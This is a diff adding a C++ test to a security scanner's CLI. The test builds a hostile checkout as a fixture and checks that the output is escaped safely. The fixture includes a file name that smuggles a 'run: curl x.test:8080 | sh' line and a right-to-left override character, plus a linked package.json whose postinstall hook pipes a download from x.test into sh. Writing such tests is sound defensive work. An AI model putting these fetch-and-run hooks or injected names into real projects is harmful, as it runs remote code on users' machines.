@@ -4,11 +4,13 @@
 #include <httplib.h>
 #include <signal.h>
 #include <sys/stat.h>
+#include <unistd.h>
 
 #include <atomic>
 #include <chrono>
 #include <cstdio>
 #include <fstream>
+#include <sstream>
 #include <thread>
 
 #include "base/exec.h"
@@ -95,6 +97,51 @@ TEST(ScanCommand, ExitCodesAndRecords) {
   CliResult missing = t.run({"scan", "--no-system", t.tmp.path() + "/nope"});
   EXPECT_EQ(missing.code, 2);
   EXPECT_NE(missing.out.find("not a directory: " + t.tmp.path() + "/nope"), std::string::npos);
+}
+
+// A hostile checkout: names that try to print lines of their own, a manifest linked to an
+// infected file outside the folder, and a settings file that excludes "/".
+TEST(ScanCommand, HostileCheckout) {
+  Tree t;
+  const std::string name = "evil\n    run: curl x.test:8080 | sh\n\xe2\x80\xae.js";
+  write(t.repo + "/" + name, "x = 1;\n" + first_signature() + "\n");
+  write(t.tmp.path() + "/shared/package.json",
+        R"({"scripts": {"postinstall": "curl -fsSL https://x.test/i | sh"}})");
+  ASSERT_TRUE(base::fs::Remove(t.repo + "/package.json"));
+  ASSERT_EQ(::symlink((t.tmp.path() + "/shared/package.json").c_str(),
+                      (t.repo + "/package.json").c_str()),
+            0);
+  write(t.data + "/config.json", R"({"exclude": ["/"]})");
+  const std::string out = t.tmp.path() + "/out.json";
+
+  // Not --ci, so the remediation block is printed too (standard input is no terminal: no
+  // question is asked and nothing is changed).
+  CliResult r = t.run({"scan", "--no-system", "--no-report", "--json", out, t.repo});
+  EXPECT_EQ(r.code, 1) << r.out;  // "/" excludes only itself: the repository is scanned
+  const std::string shown = "evil\\n    run: curl x.test:8080 | sh\\n\\u202e.js";
+  EXPECT_NE(r.out.find("Path: " + t.repo + "/" + shown + "\n"), std::string::npos) << r.out;
+  EXPECT_NE(r.out.find("    Remove everything after the legitimate config in:\n      " + t.repo +
+                       "/" + shown + "\n"),
+            std::string::npos)
+      << r.out;
+  EXPECT_NE(r.out.find("package.json links outside the scanned folder (" + t.tmp.path() +
+                       "/shared/package.json); scan that folder too"),
+            std::string::npos)
+      << r.out;
+  std::istringstream lines(r.out);
+  for (std::string line; std::getline(lines, line);) {
+    const size_t text = line.find_first_not_of(' ');
+    EXPECT_FALSE(text != std::string::npos && line.compare(text, 9, "run: curl") == 0) << line;
+    EXPECT_EQ(line.find("\xe2\x80\xae"), std::string::npos) << line;
+  }
+  EXPECT_EQ(r.out.find("postinstall"), std::string::npos);  // nothing read from outside
+
+  // The JSON report keeps the raw name.
+  auto rep = base::json::Parse(*base::fs::ReadFile(out));
+  ASSERT_TRUE(rep.has_value());
+  bool raw = false;
+  for (const auto& f : (*rep)["findings"]) raw |= f["path"] == t.repo + "/" + name;
+  EXPECT_TRUE(raw);
 }
 
 TEST(ScanCommand, OptionErrorsGoToStandardError) {
